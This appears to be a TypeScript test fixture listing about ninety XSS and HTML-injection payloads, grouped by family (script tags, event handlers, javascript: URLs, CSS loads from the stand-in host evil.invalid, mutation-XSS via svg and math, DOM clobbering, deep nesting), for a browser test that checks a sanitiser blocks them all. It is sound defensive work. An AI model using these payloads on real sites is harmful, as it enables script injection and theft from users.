/**
 * Descriptions written to attack the rich text: each one tries to run script, fetch something,
 * navigate, or leave markup outside the description vocabulary in the page. The browser test
 * draws every one under the app's Content Security Policy and checks that none succeeds.
 *
 * Every payload aims at a detector of that test: a dialog (`alert`, `confirm`, `print`), the
 * `window.__pwned` canary, a console call, a navigation, or a request to `evil.invalid`.
 */

export type Attack =
  | 'script element'
  | 'event handler'
  | 'script URL'
  | 'CSS'
  | 'foreign content'
  | 'raw text'
  | 'comment'
  | 'document element'
  | 'embedded content'
  | 'image'
  | 'form'
  | 'DOM clobbering'
  | 'malformed markup'
  | 'self-closed span'
  | 'entity'
  | 'shadow DOM'
  | 'nesting';

/**
 * One entry of the list: a payload, its family and, where it helps, the text that should remain.
 * `shows` is left out where an entry makes no claim about its text. Where it is given, it is the
 * plain text after the browser has decoded the result once. "Deals 5 damagex" is "Deals ", then "5
 * damage" with the script between them gone, then the "x" of the table cell. Likewise `&amp;lt;`
 * must show as `&lt;`, because a second decoding would turn it into a bracket. An unfinished `&lt`
 * at the end of a fragment still shows as a bracket.
 */
export interface Hostile {
  /**
   * Says in words which trick the entry plays, since the fragment itself is often hard to read.
   * Keep it specific enough to tell the entry from its neighbours of the same family: several
   * entries differ only in quoting, in nesting or in where one character stands.
   */
  name: string;
  fragment: string;
  /**
   * The family the entry belongs to, which follows the commented groups of the list below. The
   * union is closed, so a misspelt family fails the type check, and a new family has to be added
   * to `Attack` before an entry can use it.
   */
  attack: Attack;
  /** The text a reader sees, where it shows that nothing was lost or let out. */
  shows?: string;
}

/**
 * The outside host that payloads try to reach. The `.invalid` top-level domain is reserved and
 * never resolves, so an attempted request gets no answer from a real server, while the attempt
 * itself can still be observed. The value has no slash at its end, so each use adds its own, as in
 * `${evil}/a.js`. A few CSS payloads spell the host out by hand, because they leave out the scheme
 * or escape a letter of it. Changing this constant alone would leave those pointing at the old
 * host.
 */
const evil = 'https://evil.invalid';
/** A picture of the allowed folder; the browser test serves every picture of that folder. */
export const allowedPicture = 'assets/icons/talents/bfa/rune_ward.jpg';
/**
 * A complete style declaration with the allowed picture, for entries that need a legitimate inline
 * icon next to the attack. The path is relative on purpose: if a `<base>` element from a fragment
 * took effect, this same declaration would resolve against the outside host and show up as a
 * request there. With a full address the `<base>` entry would prove nothing. The CSS entries that
 * test the edges of the folder write its path out themselves, so a change of folder has to be made
 * there as well.
 */
const icon = `background-image: url(${allowedPicture})`;

/**
 * The payloads, grouped by family. Within a fragment the handlers and scripts mostly carry
 * different numbers, `alert(1)`, `alert(2)` and so on, so a dialog tells which part of the
 * fragment got through. The nesting entries are built with `repeat` when the module loads, so they
 * are full-size strings: 10,000 copies of a 47-character pair of span and `<br>` make 20,000
 * siblings and 470,000 characters. Their size is the point, since a smaller count might no longer
 * strain recursion. `readonly` stops callers from changing the array, though not the fields of an
 * entry.
 */
export const hostileFragments: readonly Hostile[] = [
  // Script elements, spelled every way a parser might still take for a script.
  { attack: 'script element', name: 'a plain script', fragment: '<script>alert(1)</script>' },
  {
    attack: 'script element',
    name: 'upper and mixed case',
    fragment: '<SCRIPT>window.__pwned=1</SCRIPT><ScRiPt type="text/javascript">alert(2)</sCrIpT>',
  },
  {
    attack: 'script element',
    name: 'whitespace, slash and newline inside the tags',
    fragment: `<script\n>alert(1)</script\t><script/src="${evil}/a.js"></script ><script\f>confirm(1)</script\n>`,
  },
  {
    attack: 'script element',
    name: 'a null inside the name',
    fragment: '<scr\u0000ipt>alert(1)</scr\u0000ipt><script\u0000>alert(2)</script>',
  },
  {
    attack: 'script element',
    name: 'a script split by another',
    fragment: '<scr<script>ipt>alert(1)</scr</script>ipt>',
  },
  {
    attack: 'script element',
    name: 'nested scripts',
    fragment: '<script><script>alert(1)</script>alert(2)</script>',
  },
  {
    attack: 'script element',
    name: 'the escaped state of script data',
    fragment: '<script><!--<script>alert(1)</script>--></script><img src=x onerror=alert(2)>',
  },
  {
    attack: 'script element',
    name: 'an external and a data: script',
    fragment: `<script src="${evil}/x.js"></script><script src="data:text/javascript,alert(1)"></script>`,
  },
  {
    attack: 'script element',
    name: 'a module script importing from outside',
    fragment: `<script type="module">import '${evil}/m.js'; window.__pwned = 1</script>`,
  },
  {
    attack: 'script element',
    name: 'a script inside the vocabulary and a table',
    fragment:
      '<span class="q">Deals <script>alert(1)</script>5 damage<table><script>alert(2)</script><tr><td>x</td></tr></table></span>',
    shows: 'Deals 5 damagex',
  },

  // Event handlers on the vocabulary's own elements and on others.
  {
    attack: 'event handler',
    name: 'handlers on span, a and b',
    fragment:
      '<span class="q" onmouseover="alert(1)" onclick="alert(2)">x</span><a onclick="window.__pwned=1">y</a><b onfocus="alert(3)" tabindex="0" autofocus>z</b>',
  },
  {
    attack: 'event handler',
    name: 'handlers on table parts',
    fragment:
      '<table onclick="alert(1)" width="100%"><tr onmouseover="alert(2)"><td width="100%" style="animation: spin 1s" onanimationstart="alert(3)">x</td><th onclick="alert(4)">y</th></tr></table>',
  },
  {
    attack: 'event handler',
    name: 'upper case, unquoted and slash-separated handlers',
    fragment:
      '<span ONMOUSEOVER=alert(1)>x</span><span/onclick=alert(2)>y</span><b\nonclick\n=\nalert(3)>z</b>',
  },
  {
    attack: 'event handler',
    name: 'handlers that fire by themselves',
    fragment:
      '<body onload="alert(1)"><details open ontoggle="alert(2)"><summary>s</summary>x</details><marquee onstart="alert(3)">m</marquee><input autofocus onfocus="alert(4)">',
  },
  {
    attack: 'event handler',
    name: 'a handler whose name is written with a character reference',
    fragment: '<span on&#109;ouseover="alert(1)" class="q">x</span>',
  },

  // Script and data URLs, plain, encoded and split.
  {
    attack: 'script URL',
    name: 'javascript: in a link',
    fragment: '<a href="javascript:alert(1)">x</a><a href="JaVaScRiPt:window.__pwned=1">y</a>',
  },
  {
    attack: 'script URL',
    name: 'javascript: written with character references',
    fragment:
      '<a href="&#106;avascript&#58;alert(1)">x</a><a href="&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A;alert(2)">y</a><a href="javascript&colon;alert(3)">z</a>',
  },
  {
    attack: 'script URL',
    name: 'javascript: split by whitespace and controls',
    fragment:
      '<a href="java\tscript:alert(1)">x</a><a href=" \n javascript:alert(2)">y</a><a href="\u0001javascript:alert(3)">z</a><a href="java&#x0A;script:alert(4)">w</a>',
  },
  {
    attack: 'script URL',
    name: 'data: and vbscript: links',
    fragment:
      '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a><a href="vbscript:msgbox(1)">y</a>',
  },
  {
    attack: 'script URL',
    name: 'javascript: in fakeref and target',
    fragment:
      '<span class="q"><a fakeref="javascript:alert(1)" target="_top">x</a><a fakeref="/spell=7" target="javascript:alert(2)">y</a></span>',
  },
  {
    attack: 'script URL',
    name: 'javascript: in src and other URL attributes',
    fragment:
      '<img src="javascript:alert(1)"><map name="m"><area shape="rect" coords="0,0,9,9" href="javascript:alert(2)"></map><span cite="javascript:alert(3)" background="javascript:alert(4)">x</span>',
  },
  {
    attack: 'script URL',
    name: 'javascript: and data: in an inline picture',
    fragment:
      '<span class="tooltip-inside-icon" style="background-image: url(javascript:alert(1))">x</span><span class="tooltip-inside-icon" style="background-image: url(&#106;avascript:alert(2))">y</span><span style="background-image: url(data:image/gif;base64,R0lGODlhAQABAAAAACw=)">z</span>',
  },

  // CSS: other pictures, old script hooks, escapes and comments.
  {
    attack: 'CSS',
    name: 'a picture from another site',
    fragment: `<span class="tooltip-inside-icon" style="background-image: url(${evil}/x.jpg)">x</span><span style="background-image: url(//evil.invalid/assets/icons/talents/bfa/x.jpg)">y</span>`,
  },
  {
    attack: 'CSS',
    name: 'a picture path that leaves the allowed folder',
    fragment:
      '<span style="background-image: url(assets/icons/talents/bfa/../../../../x.jpg)">x</span><span style="background-image: url(assets/icons/talents/bfa/%2e%2e/x.jpg)">y</span><span style="background-image: url(/assets/icons/talents/bfa/x.jpg)">z</span>',
  },
  {
    attack: 'CSS',
    name: 'an allowed picture with something after it',
    fragment: `<span style="background-image: url(assets/icons/talents/bfa/x.jpg?${evil}/y)">x</span><span style="background-image: url(assets/icons/talents/bfa/x.jpg), url(${evil}/y.jpg)">y</span><span style="background-image: url('assets/icons/talents/bfa/x.jpg;background:url(${evil}/z)')">z</span>`,
  },
  {
    attack: 'CSS',
    name: 'expression(), behavior and -moz-binding',
    fragment: `<span style="width: expression(alert(1)); behavior: url(${evil}/x.htc); -moz-binding: url(${evil}/x.xml#x)">x</span>`,
  },
  {
    attack: 'CSS',
    name: '@import in a style attribute and a style element',
    fragment: `<span style="@import url(${evil}/a.css); color: #FFFFFF">x</span><style>@import url(${evil}/b.css); * { background: url(${evil}/c.jpg) }</style>`,
  },
  {
    attack: 'CSS',
    name: 'backslash escapes in property and value',
    fragment: `<span style="background-im\\61 ge: url(${evil}/x.jpg)">x</span><span style="background-image: u\\72l(${evil}/y.jpg)">y</span><span style="background-image: url(\\68ttps://evil.invalid/z.jpg)">z</span>`,
  },
  {
    attack: 'CSS',
    name: 'comments inside declarations',
    fragment: `<span style="color/**/: #FFFFFF; back/**/ground-image: url(${evil}/x.jpg)">x</span><span style="background-image: /**/url(${evil}/y.jpg)">y</span><span style="color: #FFFFFF/*; background-image: url(${evil}/z.jpg)*/">z</span>`,
  },
  {
    attack: 'CSS',
    name: 'shorthands, image-set and upper case',
    fragment: `<span style="background: url(${evil}/a.jpg)">x</span><span style="background-image: image-set(url(${evil}/b.jpg) 1x)">y</span><span style="BACKGROUND-IMAGE: URL(${evil}/c.jpg)">z</span><span style="content: url(${evil}/d.jpg); list-style: url(${evil}/e.jpg); cursor: url(${evil}/f.cur), auto">w</span>`,
  },
  {
    attack: 'CSS',
    name: 'an allowed colour with an overlay behind it',
    fragment:
      '<span style="color: #FFFFFF !important; position: fixed; inset: 0; z-index: 9999; background: #FFCC99">x</span><span style="padding-left: 18px !important; padding-left: 1800px">y</span>',
  },

  // Foreign content: svg and math, and the namespace confusions of mutation attacks.
  {
    attack: 'foreign content',
    name: 'svg with onload, script and a script link',
    fragment: `<svg onload="alert(1)"><script>alert(2)</script><a xlink:href="javascript:alert(3)"><text>x</text></a><image href="${evil}/x.png"/></svg>`,
  },
  {
    attack: 'foreign content',
    name: 'html inside svg foreignObject',
    fragment: '<svg><foreignObject><span class="q" onclick="alert(1)">x</span></foreignObject></svg>',
  },
  {
    attack: 'foreign content',
    name: 'an html element that breaks out of svg',
    fragment:
      '<span class="q"><svg><style>*{}</style><img src=x onerror=alert(1)><b onclick="alert(2)">x</b></svg></span>',
  },
  {
    attack: 'foreign content',
    name: 'math, mglyph and style (a sanitiser mutation)',
    fragment: '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
  },
  {
    attack: 'foreign content',
    name: 'form, math and svg (a sanitiser mutation)',
    fragment:
      '<form><math><mtext></form><form><mglyph><svg><mtext><style><path id="</style><img onerror=alert(1) src>">',
  },
  {
    attack: 'foreign content',
    name: 'annotation-xml in text/html mode',
    fragment:
      '<math><annotation-xml encoding="text/html"><img src=x onerror=alert(1)><span class="q">x</span></annotation-xml></math>',
  },
  {
    attack: 'foreign content',
    name: 'svg closed early around a style',
    fragment: '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">',
  },
  {
    attack: 'foreign content',
    name: 'an svg namespace written as an attribute',
    fragment:
      '<span xmlns="http://www.w3.org/2000/svg" class="q">x<a xmlns:xlink="http://www.w3.org/1999/xlink" xlink:href="javascript:alert(1)">y</a></span>',
    shows: 'xy',
  },

  // Elements whose content the parser reads as text: the mutation tricks.
  {
    attack: 'raw text',
    name: 'noscript around a title that closes it',
    fragment: '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>',
  },
  {
    attack: 'raw text',
    name: 'style inside the vocabulary',
    fragment: '<span class="q"><style></span><img src=x onerror=alert(1)></style>x</span>',
    shows: 'x',
  },
  {
    attack: 'raw text',
    name: 'template content',
    fragment: '<template><img src=x onerror=alert(1)><script>alert(2)</script></template>',
  },
  {
    attack: 'raw text',
    name: 'textarea and title',
    fragment:
      '<textarea><img title="</textarea><img src=x onerror=alert(1)>"></textarea><title><img src=x onerror=alert(2)></title>',
  },
  {
    attack: 'raw text',
    name: 'xmp, noembed and noframes',
    fragment:
      '<xmp><img title="</xmp><img src=x onerror=alert(1)>"></xmp><noembed><img title="</noembed><img src=x onerror=alert(2)>"></noembed><noframes><img title="</noframes><img src=x onerror=alert(3)>"></noframes>',
  },
  {
    attack: 'raw text',
    name: 'iframe and select content',
    fragment:
      '<iframe><img title="</iframe><img src=x onerror=alert(1)>"></iframe><select><option><img src=x onerror=alert(2)></option></select>',
  },
  {
    attack: 'raw text',
    name: 'plaintext to the end',
    fragment:
      '<span class="q">a</span><plaintext><img src=x onerror=alert(1)></plaintext><script>alert(2)</script>',
    // The text as written: nothing of the sanitizer's own renaming shows.
    shows: 'a<img src=x onerror=alert(1)></plaintext><script>alert(2)</script>',
  },

  // Comments, conditional comments and bogus comments.
  {
    attack: 'comment',
    name: 'comments that end at once',
    fragment: '<!--><script>alert(1)</script>--><!---><img src=x onerror=alert(2)>-->',
  },
  {
    attack: 'comment',
    name: 'a conditional comment',
    fragment:
      '<!--[if IE]><script>alert(1)</script><![endif]--><![if !IE]><img src=x onerror=alert(2)><![endif]>',
  },
  {
    attack: 'comment',
    name: 'a comment ended by --!>',
    fragment: '<!-- --!><img src=x onerror=alert(1)> -->',
  },
  {
    attack: 'comment',
    name: 'an unterminated comment',
    fragment: '<span class="q">a</span><!-- <img src=x onerror=alert(1)>',
  },
  {
    attack: 'comment',
    name: 'pts and sp markers wrapped around a payload',
    fragment:
      '<span class="q"><!--pts1:0:0:0--><img src=x onerror=alert(1)><!----><!--sp7:0--><script>alert(2)</script><!--sp7--></span>',
  },
  {
    attack: 'comment',
    name: 'bogus comments and CDATA',
    fragment:
      '<? <img src=x onerror=alert(1)> ?></ <img src=x onerror=alert(2)>><![CDATA[<img src=x onerror=alert(3)>]]>',
  },

  // Elements of the document's head, which could change the whole page.
  {
    attack: 'document element',
    name: 'base, moving the inline pictures elsewhere',
    fragment: `<base href="${evil}/"><span class="tooltip-inside-icon" style="${icon}"></span>`,
  },
  {
    attack: 'document element',
    name: 'meta refresh',
    fragment: `<meta http-equiv="refresh" content="0;url=javascript:alert(1)"><meta http-equiv="refresh" content="0; url=${evil}/">`,
  },
  {
    attack: 'document element',
    name: 'a meta policy loosening the page',
    fragment:
      '<meta http-equiv="Content-Security-Policy" content="script-src * \'unsafe-inline\'"><img src=x onerror=alert(1)>',
  },
  {
    attack: 'document element',
    name: 'links to a style sheet, a prefetch and a module',
    fragment: `<link rel="stylesheet" href="${evil}/x.css"><link rel="prefetch" href="${evil}/y"><link rel="modulepreload" href="${evil}/z.js"><link rel="icon" href="${evil}/i.png">`,
  },
  {
    attack: 'document element',
    name: 'a whole document',
    fragment:
      '<html onload="alert(1)"><head><script>alert(2)</script></head><body onload="alert(3)" background="javascript:alert(4)">x</body></html>',
  },

  // Embedded content.
  {
    attack: 'embedded content',
    name: 'iframe srcdoc and javascript: src',
    fragment:
      '<iframe srcdoc="<script>alert(1)</script>"></iframe><iframe src="javascript:alert(2)"></iframe><iframe srcdoc="&lt;img src=x onerror=alert(3)&gt;"></iframe>',
  },
  {
    attack: 'embedded content',
    name: 'object and embed',
    fragment: `<object data="data:text/html,<script>alert(1)</script>"></object><object data="${evil}/x.swf" type="application/x-shockwave-flash"><param name="src" value="${evil}/y.swf"></object><embed src="${evil}/z.swf"><embed src="javascript:alert(2)">`,
  },
  {
    attack: 'embedded content',
    name: 'frameset and frame',
    fragment: '<frameset onload="alert(1)"><frame src="javascript:alert(2)"></frameset>',
  },
  {
    attack: 'embedded content',
    name: 'video, audio, source and track',
    fragment: `<video poster="${evil}/p.png" autoplay><source src="${evil}/v.mp4" onerror="alert(1)"><track src="${evil}/t.vtt"></video><audio src="${evil}/a.mp3" autoplay onerror="alert(2)"></audio>`,
  },
  {
    attack: 'embedded content',
    name: 'a portal and a fenced frame',
    fragment: `<portal src="${evil}/"></portal><fencedframe src="${evil}/"></fencedframe><applet code="x" codebase="${evil}/"></applet>`,
  },

  // Pictures.
  {
    attack: 'image',
    name: 'img onerror',
    fragment: '<img src=x onerror=alert(1)><IMG SRC=x ONERROR="window.__pwned=1"><img src onerror=alert(2)>',
  },
  {
    attack: 'image',
    name: 'pictures from another site',
    fragment: `<img src="${evil}/a.png" onload="alert(1)"><img srcset="${evil}/b.png 1x, ${evil}/c.png 2x"><picture><source srcset="${evil}/d.png"><img alt=""></picture><input type="image" src="${evil}/e.png">`,
  },
  {
    attack: 'image',
    name: 'background attributes on table parts and spans',
    fragment: `<table background="${evil}/a.png" width="100%"><tr><td background="${evil}/b.png" width="100%">x</td></tr></table><span background="${evil}/c.png" lowsrc="${evil}/d.png">y</span>`,
  },
  {
    attack: 'image',
    name: 'an img inside the vocabulary',
    fragment: `<span class="q"><span class="tooltip-inside-icon" style="${icon}"><img src="${evil}/x.png" onerror="alert(1)"></span> Ward</span>`,
  },

  // Forms.
  {
    attack: 'form',
    name: 'a form with a script action',
    fragment: '<form action="javascript:alert(1)"><button>x</button><input type="submit" value="y"></form>',
  },
  {
    attack: 'form',
    name: 'button and input formaction',
    fragment: `<form id="f"></form><button form="f" formaction="javascript:alert(1)">x</button><input form="f" type="submit" formaction="${evil}/">`,
  },
  {
    attack: 'form',
    name: 'isindex and keygen',
    fragment: '<isindex action="javascript:alert(1)" type="image"><keygen autofocus onfocus="alert(2)">',
  },

  // DOM clobbering: ids and names that would shadow the page's own globals.
  {
    attack: 'DOM clobbering',
    name: 'ids of the page and the canary',
    fragment: '<span id="drawn" class="q">x</span><a id="__pwned" name="__pwned">y</a><b id="hostile">z</b>',
  },
  {
    attack: 'DOM clobbering',
    name: 'names that shadow document methods',
    fragment:
      '<form name="getElementById"><input name="x"></form><img name="cookie"><embed name="createElement"><a id="trustedTypes" name="defaultView">x</a>',
  },
  {
    attack: 'DOM clobbering',
    name: 'a clobbered attribute collection',
    fragment:
      '<form onclick="alert(1)"><input id="attributes"><input name="attributes"></form><span class="q" id="nodeName">x</span>',
  },

  // Markup that is broken on purpose.
  {
    attack: 'malformed markup',
    name: 'a tag never closed by a >',
    fragment: '<span class="q">a</span><img src=x onerror=alert(1)//',
  },
  {
    attack: 'malformed markup',
    name: 'half-open tags and lone brackets',
    fragment: '<span class="q">a <b>b < c</span><img src=x onerror="alert(1)"<span>>x</span><<span>>',
  },
  {
    attack: 'malformed markup',
    name: 'a handler hidden in a class value',
    fragment:
      '<span class=\'q" onclick="alert(1)\'>x</span><span class="q"title="t"onmouseover=alert(2)>y</span>',
  },
  {
    attack: 'malformed markup',
    name: 'backtick quotes',
    fragment: '<span class=`q` onmouseover=`alert(1)`>x</span><a title=`a` onclick=`alert(2)`>y</a>',
  },
  {
    attack: 'malformed markup',
    name: 'a tag started inside another',
    fragment: '<span class="q" <img src=x onerror=alert(1)>>x</span><b <script>alert(2)</script>>y</b>',
  },
  {
    attack: 'malformed markup',
    name: 'duplicated attributes',
    fragment:
      '<span class="q" class="evil" style="color: #FFFFFF" style="position: fixed" onclick="alert(1)" onclick="alert(2)">x</span>',
  },
  {
    attack: 'malformed markup',
    name: 'stray end tags',
    fragment: '</span></table></b></script><script>alert(1)</script></a></br></p><span class="q">x</span>',
  },
  {
    attack: 'malformed markup',
    name: 'nulls and controls in attributes',
    fragment:
      '<span class="q\u0000 q1" on\u0000click="alert(1)" style="color:\u0000#FFFFFF">x</span><b\u0000onclick=alert(2)>y</b>',
  },

  // Attacks on the rewrite of self-closed spans, which runs before parsing.
  {
    attack: 'self-closed span',
    name: 'a handler after a self-closed span',
    fragment:
      '<span class="q" title="/>" onmouseover="alert(1)"/>x<span class="q"/><script>alert(2)</script>',
  },
  {
    attack: 'self-closed span',
    name: 'a self-closed span inside a comment',
    fragment: '<!-- <span a=--/> <img src=x onerror=alert(1)> --><span class="q">x</span>',
  },
  {
    attack: 'self-closed span',
    name: 'a self-closed span inside an attribute and a script',
    fragment: `<b title='<span a="'>x<img src=x onerror=alert(1)>"/>'>y</b><script><span/>alert(2)</script>`,
  },

  // Character references.
  {
    attack: 'entity',
    name: 'markup written as character references',
    fragment:
      '&lt;script&gt;alert(1)&lt;/script&gt;&#60;img src=x onerror=alert(2)&#62;&#x3C;svg onload=alert(3)&#x3E;&lt',
    shows: '<script>alert(1)</script><img src=x onerror=alert(2)><svg onload=alert(3)><',
  },
  {
    attack: 'entity',
    name: 'doubly encoded markup in an attribute',
    fragment:
      '<span class="q" title="&lt;img src=x onerror=alert(1)&gt;">&amp;lt;script&amp;gt;alert(2)</span>',
    shows: '&lt;script&gt;alert(2)',
  },

  // Declarative shadow roots.
  {
    attack: 'shadow DOM',
    name: 'a declarative shadow root',
    fragment:
      '<span class="q"><template shadowrootmode="open"><img src=x onerror=alert(1)><slot></slot></template>x</span><div><template shadowroot="closed"><script>alert(2)</script></template></div>',
  },

  // Nesting deep enough to strain a recursive sanitiser, the parser and the renderer.
  {
    attack: 'nesting',
    name: '5,000 nested spans',
    fragment: `${'<span class="q">'.repeat(5_000)}deep<img src=x onerror=alert(1)>${'</span>'.repeat(5_000)}`,
  },
  {
    attack: 'nesting',
    name: '10,000 nested elements outside the vocabulary',
    fragment: `${'<div><i>'.repeat(5_000)}deep<script>alert(1)</script>`,
  },
  {
    attack: 'nesting',
    name: '500 nested tables',
    fragment: `${'<table><tr><td onclick="alert(1)">'.repeat(500)}deep`,
  },
  {
    attack: 'nesting',
    name: 'misnested formatting, 1,000 deep',
    fragment: `${'<b><a onclick="alert(1)">'.repeat(1_000)}x${'</b><svg>'.repeat(100)}<img src=x onerror=alert(2)>`,
  },
  {
    attack: 'nesting',
    name: '20,000 siblings',
    fragment: '<span class="q" onclick="alert(1)">x</span><br>'.repeat(10_000),
  },
];
